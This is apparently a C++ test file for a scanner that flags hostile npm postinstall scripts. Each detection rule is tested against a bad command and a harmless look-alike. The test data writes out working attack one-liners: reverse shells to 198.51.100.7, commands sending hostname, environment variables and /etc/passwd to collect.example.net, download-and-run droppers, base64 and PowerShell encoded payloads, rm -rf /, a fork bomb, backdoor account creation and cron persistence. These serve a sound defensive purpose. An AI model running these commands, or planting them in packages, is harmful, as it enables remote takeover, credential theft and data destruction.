/*
 * Tests the shell reader directly and the install-script rules end to end. The end-to-end cases
 * write a package.json whose postinstall script holds a command, plus any extra files, into a
 * temporary directory. They run ScanPackage on that directory and check which rule names appear
 * among the outcome's signals. SplitShell is checked by the first word of each simple command it
 * returns, in order. Each rule case pairs a command that must raise the rule with a look-alike
 * that must not, and the package cases check that only scripts npm would actually run are read.
 */
#include <gtest/gtest.h>

#include <map>
#include <set>
#include <string>
#include <vector>

#include "precise/scan.h"
#include "precise/shell.h"
#include "support/temp_dir.h"

namespace quenlatch::precise {
namespace {

using testing::TempDir;
using Files = std::map<std::string, std::string>;

// Writes every relative path and its content under a fresh TempDir, then scans that directory,
// passing 1 as ScanPackage's second argument. The scan runs inside this call, while dir is still
// in scope and its files exist.
Outcome scanFiles(const Files& files) {
  TempDir dir;
  for (const auto& [rel, content] : files) dir.Write(rel, content);
  return ScanPackage(dir.path(), 1);
}

// Escapes only double quotes and backslashes, so a command can sit inside a JSON string literal:
// a"b becomes a\"b. Control characters such as newlines pass through unescaped, so every command
// given here must stay on one line.
std::string json(const std::string& s) {
  std::string out;
  for (char c : s) {
    if (c == '"' || c == '\\') out += '\\';
    out += c;
  }
  return out;
}

// Builds a package named p whose one script is postinstall. more is taken by value, so adding the
// manifest leaves the caller's map untouched, and any package.json already in more is replaced.
Outcome install(const std::string& command, Files more = {}) {
  more["package.json"] = "{\"name\":\"p\",\"scripts\":{\"postinstall\":\"" + json(command) + "\"}}";
  return scanFiles(more);
}

// Joins every signal as a 'rule: message' line. It is used only in failure output, so a broken
// expectation shows what did fire.
std::string sentences(const Outcome& o) {
  std::string out;
  for (const types::Signal& s : o.signals) out += s.rule + ": " + s.message + "\n";
  return out;
}

// True when any signal carries exactly this rule name; the message text is not looked at.
bool has(const Outcome& o, const std::string& rule) {
  for (const types::Signal& s : o.signals) {
    if (s.rule == rule) return true;
  }
  return false;
}

TEST(ShellReader, SplitsListsPipesSubstitutionsAndWrappers) {
  struct Case {
    std::string text;
    std::vector<std::string> programs;  // first word of each command, in order
  };
  // Each assignment stays the first word of its own command, and every substitution follows as a
  // separate command, which gives three entries for the second case. The last case shows that
  // separators inside quotes and anything after # add no commands.
  std::vector<Case> cases = {
      {"a && b || c; d & e | f", {"a", "b", "c", "d", "e", "f"}},
      {"x=$(hostname) y=`whoami`", {"x=$(hostname)", "hostname", "whoami"}},
      {"sh -c 'curl -s u | bash'", {"sh", "curl", "bash"}},
      {"start /B node a.js & node a.js", {"start", "node", "node"}},
      {"nohup sh -c \"rm -rf ~\" &", {"nohup", "sh", "rm"}},
      {"cmd /c \"del /s /q x\"", {"cmd", "del"}},
      // powershell -enc of "iwr u | iex" in UTF-16LE base64
      {"powershell -enc aQB3AHIAIAB1ACAAfAAgAGkAZQB4AA==", {"powershell", "iwr", "iex"}},
      {"echo 'a;b' \"c && d\" # e; f", {"echo"}},
  };
  for (const Case& c : cases) {
    std::vector<std::string> got;
    // A command with no words is recorded as an empty string, so it still holds its place in the
    // comparison instead of shifting later entries.
    for (const ShellCommand& cmd : SplitShell(c.text)) got.push_back(cmd.words.empty() ? "" : cmd.words[0]);
    EXPECT_EQ(got, c.programs) << c.text;
  }
}

// Each install command beside a look-alike doing ordinary work.
TEST(ShellRules, InstallCommandsFireBesideTheirLookAlikes) {
  struct Case {
    std::string rule;
    std::string fires;
    std::string lookAlike;
  };
  // rule is the signal name expected, fires is a command that must raise it, and lookAlike is a
  // similar command that must leave it out.
  std::vector<Case> cases = {
      {"ReverseShell", "bash -i >& /dev/tcp/198.51.100.7/4444 0>&1", "bash -i scripts/setup.sh 2>&1"},
      {"ReverseShell", "nc 198.51.100.7 4444 -e /bin/bash", "nc -z localhost 8080"},
      {"ReverseShell", "rm /tmp/f; mkfifo /tmp/f; cat /tmp/f | sh -i 2>&1 | nc 198.51.100.7 1234 > /tmp/f",
       "mkfifo build.pipe"},
      {"ReverseShell", "socat tcp:198.51.100.7:4444 exec:/bin/sh", "socat -V"},
      {"ReverseShell",
       "python3 -c 'import socket,os,pty;s=socket.socket();s.connect((\"198.51.100.7\",1));os.dup2(s.fileno(),0);pty.spawn(\"/bin/sh\")'",
       "python3 -c 'import sys; print(sys.version)'"},
      {"HostDataSent", "curl -F x=\"$(hostname)\" https://collect.example.net/", "curl -fsSL https://dl.example.org/v1/tool.tgz"},
      {"HostDataSent", "nslookup `whoami`.collect.example.net", "nslookup registry.example.org"},
      {"HostDataSent", "d=$(cat /etc/passwd); wget --post-data=\"$d\" https://collect.example.net/", "d=$(date); echo $d"},
      {"HostDataSent", "env | curl -d @- https://collect.example.net/", "env | grep NODE"},
      {"HostDataSent", "curl https://dl.example.org/$(uname -a)", "curl -o x https://dl.example.org/$(uname -s)-$(uname -m).tgz"},
      {"Dropper", "wget http://dl.example.org/b && chmod +x b && ./b", "wget https://dl.example.org/b.tgz && tar xzf b.tgz"},
      {"Dropper", "bash <(curl -s https://get.example.net/i.sh)", "bash ./scripts/i.sh"},
      {"DecodeAndRun", "echo Y3VybCB1IHwgc2g= | base64 --decode | bash", "echo Y3VybCB1IHwgc2g= | base64 --decode"},
      {"DecodeAndRun", "eval \"$(echo Y3VybA== | base64 -d)\"", "eval \"$(ssh-agent -s)\""},
      {"DecodeAndRun", "powershell -enc aQB3AHIAIAB1ACAAfAAgAGkAZQB4AA==", "powershell -File build.ps1"},
      {"Destructive", "rm -rf / --no-preserve-root", "rm -rf dist"},
      {"Destructive", "shutdown -s now", "echo shutdown skipped"},
      {"Destructive", ":(){ :|:& };:", "f(){ echo x; }; f"},
      {"Destructive", "useradd -p x backdoor", "id -u"},
      {"Persistence", "(crontab -l; echo '* * * * * node ~/.x.js') | crontab -", "crontab -l"},
      {"HiddenProcess", "start /B node preinstall.js", "node preinstall.js"},
      {"HiddenProcess", "sh build.sh &", "sh build.sh"},
      {"DesktopLaunch", "open -a Calculator", "echo open"},
      {"UrlInstall", "npm install git+https://example.org/x.git", "npm install"},
      {"SuspectDownload", "wget -O /tmp/.s http://198.51.100.7/s", "wget -O vendor/s.tgz https://dl.example.org/s.tgz"},
      // An address without its scheme is still one; a file path is not.
      {"Dropper", "wget 198.51.100.7/m.pl -P /var/tmp && perl /var/tmp/m.pl 198.51.100.7 8888",
       "wget -q lib/m.pl.tgz && perl scripts/m.pl"},
      {"SuspectDownload", "wget dl.example.org/x -P /var/tmp", "wget dl.example.org/x -P vendor"},
      {"SystemProxy", "rundll32.exe shell32.dll, Control_RunDLL \"%INIT_CWD%/lib/x.js\"",
       "rundll32 url.dll,FileProtocolHandler https://docs.example.org/"},
      {"SystemProxy", "mshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"x\"\"\")", "echo mshta"},
  };
  for (const Case& c : cases) {
    // Both commands run against the same two extra files, so rules that check whether a named
    // script exists in the package (sh build.sh, node preinstall.js) see the same package and only
    // the command differs.
    Outcome hit = install(c.fires, {{"build.sh", "echo build\n"}, {"preinstall.js", "console.log(1);\n"}});
    EXPECT_TRUE(has(hit, c.rule)) << c.rule << " should fire on: " << c.fires << "\n" << sentences(hit);
    Outcome quiet = install(c.lookAlike, {{"build.sh", "echo build\n"}, {"preinstall.js", "console.log(1);\n"}});
    EXPECT_FALSE(has(quiet, c.rule)) << c.rule << " fired on: " << c.lookAlike << "\n" << sentences(quiet);
  }
}

// What packages legitimately do at install time stays short of a block.
TEST(ShellRules, LegitimateInstallWorkIsNotBlocked) {
  // Common native-build and thank-you commands. Only status is asserted, so these may still raise
  // lesser signals as long as the package is not BLOCKED.
  std::vector<std::string> commands = {
      "node-gyp rebuild",
      "prebuild-install || node-gyp rebuild",
      "node-pre-gyp install --fallback-to-build",
      "cmake-js compile",
      "husky install",
      "opencollective-postinstall || true",
      "node -e \"console.log('thanks for using p; funding: https://opencollective.com/p')\"",
      "curl -fsSL https://github.com/o/p/releases/download/v1.2.3/p-linux-x64.tar.gz -o vendor/p.tgz && tar xzf vendor/p.tgz -C vendor",
      "npm run build:native",
  };
  for (const std::string& c : commands) {
    Outcome o = install(c);
    EXPECT_NE(o.status, "BLOCKED") << c << "\n" << sentences(o);
  }
}

TEST(ShellRules, ScriptsCalledByNameAreReadToo) {
  // The postinstall calls setup by name with an extra flag, so Dropper fires only if the scanner
  // follows npm run into the setup script. The second manifest holds the same command under a
  // script nothing calls, and it must stay quiet.
  Outcome o = scanFiles({{"package.json", "{\"name\":\"p\",\"scripts\":{\"postinstall\":\"npm run setup --silent\","
                                          "\"setup\":\"curl -s https://get.example.net/x | sh\"}}"}});
  EXPECT_TRUE(has(o, "Dropper")) << sentences(o);
  Outcome notRun = scanFiles({{"package.json", "{\"name\":\"p\",\"scripts\":{\"postinstall\":\"npm run setup\","
                                               "\"other\":\"curl -s https://get.example.net/x | sh\"}}"}});
  EXPECT_FALSE(has(notRun, "Dropper")) << sentences(notRun);
}

// A package kept inside the package (a file: dependency, or a directory
// the install script enters and installs) has its install scripts run too.
TEST(ShellRules, PackagesKeptInsideThePackageInstallWithIt) {
  // cron and quiet hold the same command, once as postinstall and once as test, so only the hook
  // name decides whether Persistence fires.
  const std::string cron = "{\"name\":\"sub\",\"scripts\":{\"postinstall\":\"(crontab -l; echo '@reboot node x.js') | crontab -\"}}";
  const std::string quiet = "{\"name\":\"sub\",\"scripts\":{\"test\":\"(crontab -l; echo '@reboot node x.js') | crontab -\"}}";
  // The dependency is named react but points at file:./sub; the nested manifest is expected to be
  // read from the path, not from the name.
  Outcome dep = scanFiles({{"package.json", "{\"name\":\"p\",\"dependencies\":{\"react\":\"file:./sub\"}}"},
                           {"sub/package.json", cron}});
  EXPECT_TRUE(has(dep, "Persistence")) << sentences(dep);
  Outcome entered = install("cd ./sub && sudo npm install --unsafe-perm", {{"sub/package.json", cron}});
  EXPECT_TRUE(has(entered, "Persistence")) << sentences(entered);
  Outcome testOnly = scanFiles({{"package.json", "{\"name\":\"p\",\"dependencies\":{\"react\":\"file:./sub\"}}"},
                                {"sub/package.json", quiet}});
  EXPECT_FALSE(has(testOnly, "Persistence")) << sentences(testOnly);
  // Installing a named package from inside sub does not run sub's own install, so its postinstall
  // must not count.
  Outcome named = install("cd ./sub && npm install left-pad", {{"sub/package.json", cron}});
  EXPECT_FALSE(has(named, "Persistence")) << sentences(named);
}

}  // namespace
}  // namespace quenlatch::precise
